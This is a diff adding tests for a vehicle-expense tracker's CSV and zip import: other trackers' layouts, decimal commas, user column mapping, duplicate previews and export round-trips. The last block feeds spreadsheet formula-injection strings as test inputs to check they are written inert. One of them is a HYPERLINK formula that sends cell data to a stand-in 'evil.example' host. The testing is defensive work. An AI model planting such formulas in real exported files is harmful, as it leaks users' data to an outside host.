@@ -1,7 +1,9 @@
 // Reading other trackers' CSV exports, our own layout's round trip, and the import plan.
+import { strToU8, zipSync } from 'fflate';
 import fc from 'fast-check';
 import { describe, expect, it } from 'vitest';
 import {
+  applyPlan,
   exportKind,
   EXPORT_KINDS,
   LAYOUTS,
@@ -11,6 +13,7 @@ import {
   type ExportRecord,
   type Kind,
 } from '../src/interchange/index.js';
+import { LayoutUnknown } from '../src/interchange/read.js';
 import { dateOrderOf, parseDate, parseNumber, usesDecimalComma } from '../src/interchange/values.js';
 
 describe('CSV text', () => {
@@ -230,4 +233,165 @@ describe('our own layout', () => {
     expect(later.groups[0]).toMatchObject({ vehicle: { id: 'v1', isNew: false } });
     expect(later.groups[0].items[0]).toMatchObject({ id: 'e1', data: { note: 'wash' } });
   });
+});
+
+// Files as other trackers and people write them: a new layout is a row here, with what it must give.
+const SECTIONED = [
+  '## Vehicle',
+  '"Name","Make","Model","Registration","Distance unit","Volume unit"',
+  '"Activa","Honda","Activa 6G","KA 03 XY 9876","km","L"',
+  '',
+  '## Log',
+  '"Data","Odo (km)","Fuel (litres)","Full","Price (optional)","l/100km (optional)","latitude (optional)","longitude (optional)","City (optional)","Notes (optional)","Missed","TankNumber","FuelType","VolumePrice","StationID","ExcludeDistance","UniqueId","TankCalc","Weather"',
+  '"2024-03-05 10:20","12500","3,25","1","325,50","","","","Bengaluru","","0","1","1","100,15","","0","7","",""',
+  '"2024-03-19 09:00","12650","2,80","0","290,00","","","","","half tank","0","1","1","103,57","","0","8","",""',
+  '## Costs',
+  '"Date","Odometer","Title","Cost","Notes"',
+  '"2024-03-10","12550","Oil change","1.250,00","synthetic"',
+  '"2024-03-12","","Parking","50,00",""',
+  '## Categories',
+  '"Name","Color"',
+  '"Fuel","#ff0000"',
+].join('\n');
+
+const UNFAMILIAR = 'Fill Date,Fuel Quantity (L),Total Price ₹,Partial Fill,Odometer Reading,Petrol Bunk,Remarks\n12/25/2024,30.5,"3,100.00",No,45210,IOCL Indiranagar,\n01/02/2025,12,"1,250.00",Yes,45500,,top-up\n';
+
+const ourZip = (order: string[]) => {
+  const records: ExportRecord[] = [
+    vehicle('v1', 'Activa', 'KA03XY9876', { icon: '🛵', fuelType: 'Petrol', garage: { name: 'Sri Motors', contact: 'Ravi', phone: '98450' } }),
+    { id: 'p1', type: 'person', parent: null, data: { name: 'Asha', dlNumber: 'KA0320110012345', dlExpiry: '2031-04-30' } },
+    expense('e1', 'v1', { kind: 'fuel', date: '2024-03-05', amount: 325.5, odometer: 12500, litres: 3.25, full: true }),
+    { id: 'r1', type: 'reminder', parent: 'v1', data: { type: 'insurance', icon: '🛡️', label: 'Insurance', expiry: '2025-01-31', note: '' } },
+  ];
+  const files: Record<string, Uint8Array> = {};
+  const byName: Record<string, Kind> = { 'vehicles.csv': 'vehicle', 'people.csv': 'person', 'expenses.csv': 'expense', 'reminders.csv': 'reminder' };
+  for (const name of order) files[name] = name === 'README.txt' ? strToU8('notes') : strToU8(exportKind(records, byName[name]));
+  return zipSync(files);
+};
+
+const LAYOUT_FILES: { name: string; input: string | Uint8Array; layout: RegExp; items: Record<string, unknown>[]; notes?: RegExp[]; vehicle?: object }[] = [
+  {
+    name: 'a sectioned log with decimal commas and costs',
+    input: SECTIONED,
+    layout: /^fuel-log-book\+generic$/,
+    items: [
+      { kind: 'fuel', date: '2024-03-05', odometer: 12500, litres: 3.25, amount: 325.5, full: true, vendor: 'Bengaluru' },
+      { kind: 'fuel', date: '2024-03-19', odometer: 12650, litres: 2.8, amount: 290, full: false, note: 'half tank' },
+      { kind: 'service', date: '2024-03-10', odometer: 12550, amount: 1250, note: 'Oil change — synthetic' },
+      { kind: 'other', date: '2024-03-12', odometer: 0, amount: 50, note: 'Parking' },
+    ],
+    notes: [/Sections read: Vehicle, Log, Costs; left out: Categories/, /decimal comma/],
+    vehicle: { name: 'Activa', reg: 'KA 03 XY 9876', make: 'Honda Activa 6G' },
+  },
+  {
+    name: 'a header in words of its own, with units and the rupee in it',
+    input: UNFAMILIAR,
+    layout: /^generic$/,
+    items: [
+      { kind: 'fuel', date: '2024-12-25', odometer: 45210, litres: 30.5, amount: 3100, full: true, vendor: 'IOCL Indiranagar' },
+      { kind: 'fuel', date: '2025-01-02', odometer: 45500, litres: 12, amount: 1250, full: false, note: 'top-up' },
+    ],
+    notes: [/month first/, /Amounts in ₹/],
+  },
+  {
+    name: 'our own zip, its files in any order',
+    input: ourZip(['reminders.csv', 'README.txt', 'expenses.csv', 'people.csv', 'vehicles.csv']),
+    layout: /^quorel-zip$/,
+    items: [
+      { name: 'Activa', icon: '🛵', garage: { name: 'Sri Motors', contact: 'Ravi', phone: '98450' } },
+      { name: 'Asha', dlNumber: 'KA0320110012345', dlExpiry: '2031-04-30' },
+      { kind: 'fuel', date: '2024-03-05', amount: 325.5, odometer: 12500, litres: 3.25, full: true },
+      { label: 'Insurance', expiry: '2025-01-31' },
+    ],
+    notes: [/in this order: vehicles.csv, people.csv, expenses.csv, reminders.csv/],
+  },
+];
+
+describe('files as people really have them', () => {
+  it.each(LAYOUT_FILES)('reads $name', ({ input, layout, items, notes, vehicle: v }) => {
+    const r = readImport(typeof input === 'string' ? input : input);
+    expect(r.layout.id).toMatch(layout);
+    expect(r.problems).toEqual([]);
+    expect(r.items.map((i) => i.data)).toEqual(items.map((i) => expect.objectContaining(i)));
+    for (const n of notes ?? []) expect(r.notes.join('\n')).toMatch(n);
+    if (v) expect(r.vehicle).toEqual(v);
+  });
+
+  it('takes the vehicle block of a sectioned file as the vehicle the entries go to', () => {
+    const plan = planImport(readImport(SECTIONED), [vehicle('v9', 'Swift', 'KA01AB1234'), vehicle('v8', 'Scooty', 'ka-03-xy-9876')]);
+    expect(plan.groups.map((g) => [g.vehicle.id, g.items.length])).toEqual([['v8', 4]]);
+    const fresh = planImport(readImport(SECTIONED), []);
+    expect(fresh.groups[0]).toMatchObject({ vehicle: { name: 'Activa', reg: 'KA 03 XY 9876', isNew: true }, vehicleData: { make: 'Honda Activa 6G' } });
+    expect(fresh.adds).toBe(5);
+  });
+
+  it('shows the columns of a header it cannot tell, and reads them as the user maps them', () => {
+    const file = 'Quand;Combien;Prix;Compteur\n03/04/2024;20,5;2.050,00;12000\n03/15/2024;18;1.800,00;12400\n';
+    let unknown: unknown;
+    try {
+      readImport(file);
+    } catch (err) {
+      unknown = err;
+    }
+    expect(unknown).toBeInstanceOf(LayoutUnknown);
+    expect(unknown).toMatchObject({ header: ['Quand', 'Combien', 'Prix', 'Compteur'], samples: [['03/04/2024', '20,5', '2.050,00', '12000'], expect.any(Array)] });
+    const map = { columns: { date: 'Quand', litres: 'Combien', amount: 'Prix', odometer: 'Compteur' }, dateOrder: 'dmy' as const };
+    const r = readImport(file, { map });
+    expect(r.items.map((i) => i.data)).toEqual([
+      expect.objectContaining({ date: '2024-04-03', litres: 20.5, amount: 2050, odometer: 12000 }),
+    ]);
+    expect(r.problems).toEqual([{ line: 3, reason: 'the date "03/15/2024" cannot be read' }]);
+    expect(r.mapped).toEqual([{ header: ['Quand', 'Combien', 'Prix', 'Compteur'], map, remembered: false }]);
+    // Remembered for the header, the next file reads without asking; month first where the user says so.
+    const again = readImport(file, { remembered: () => ({ ...map, dateOrder: 'mdy' }) });
+    expect(again.notes).toContain('Columns as you mapped them for this header last time');
+    expect(again.items.map((i) => i.data.date)).toEqual(['2024-03-04', '2024-03-15']);
+    expect(() => readImport(file, { map: { columns: { date: 'Wann', amount: 'Prix' } } })).toThrow(/no column "Wann"/);
+  });
+});
+
+describe('the preview', () => {
+  const household = [vehicle('v1', 'Swift', 'KA01AB1234', { odometer: 41230 }), expense('e1', 'v1', { kind: 'fuel', date: '2024-05-01', odometer: 41230, amount: 2000, litres: 20 })];
+  const file = 'Date,Odometer,Litres,Total\n10/05/2024,41200,10,1000\n01/05/2024,41230,20,2000\n12/05/2024,41500,12,1200\n12/05/2024,41500,12,1200\nnever,1,1,1\n';
+
+  it('shows the rows as they will be added, the duplicates and unreadable lines with their reasons, and readings that go backwards', () => {
+    const plan = planImport(readImport(file), household, 'Swift');
+    expect(plan.shown).toEqual([
+      { line: 2, type: 'expense', dateAsWritten: '10/05/2024', date: '2024-05-10', odometer: 41200, litres: 10, amount: 1000, vehicle: 'Swift' },
+      { line: 4, type: 'expense', dateAsWritten: '12/05/2024', date: '2024-05-12', odometer: 41500, litres: 12, amount: 1200, vehicle: 'Swift' },
+    ]);
+    expect(plan.skipped).toEqual([
+      { line: 3, reason: 'same date, odometer and amount as an entry Swift holds' },
+      { line: 5, reason: 'same date, odometer and amount as line 4' },
+    ]);
+    expect(plan.problems).toEqual([{ line: 6, reason: 'the date "never" cannot be read' }]);
+    expect(plan.backwards).toEqual([{ line: 2, vehicle: 'Swift', date: '2024-05-10', from: 41230, to: 41200 }]);
+  });
+
+  it.each([
+    ['a fuel log into a new vehicle', file, [] as ExportRecord[], undefined],
+    ['a vehicles file', exportKind([vehicle('v7', 'Nexon', 'MH12'), vehicle('v8', 'Activa', '')], 'vehicle'), household, undefined],
+    ['a sectioned file', SECTIONED, household, undefined],
+    ['our zip into an empty household', ourZip(['vehicles.csv', 'people.csv', 'expenses.csv', 'reminders.csv']), [] as ExportRecord[], undefined],
+  ])('counts exactly what applying adds: %s', (_label, input, records, target) => {
+    const plan = planImport(readImport(input), records, target);
+    const existing = new Set(records.map((r) => r.id));
+    const added = applyPlan(plan, records, (() => { let n = 0; return () => `new${n++}`; })()).filter((w) => !existing.has(w.id));
+    expect(added.length).toBe(plan.adds);
+    expect(plan.adds).toBeGreaterThan(0);
+  });
+});
+
+describe('cells a spreadsheet would run', () => {
+  it.each(['=HYPERLINK("http://evil.example/?"&A1,"x")', '+1+1', '-2+3', '@SUM(A1:A9)', '\t=1', '\r=1', '＝1', '＋1', "'already"])(
+    '%j is written inert behind the byte-order mark, and read back as it was',
+    (name) => {
+      const records = [vehicle('v1', name, name)];
+      const csv = exportKind(records, 'vehicle');
+      expect(csv.startsWith('\ufeffvehicle_id,')).toBe(true);
+      const cells = parseCsv(csv).rows[1].cells;
+      expect(cells[1]).toBe("'" + name);
+      expect(readImport(csv).items[0].data).toMatchObject({ name, reg: name });
+    },
+  );
 });
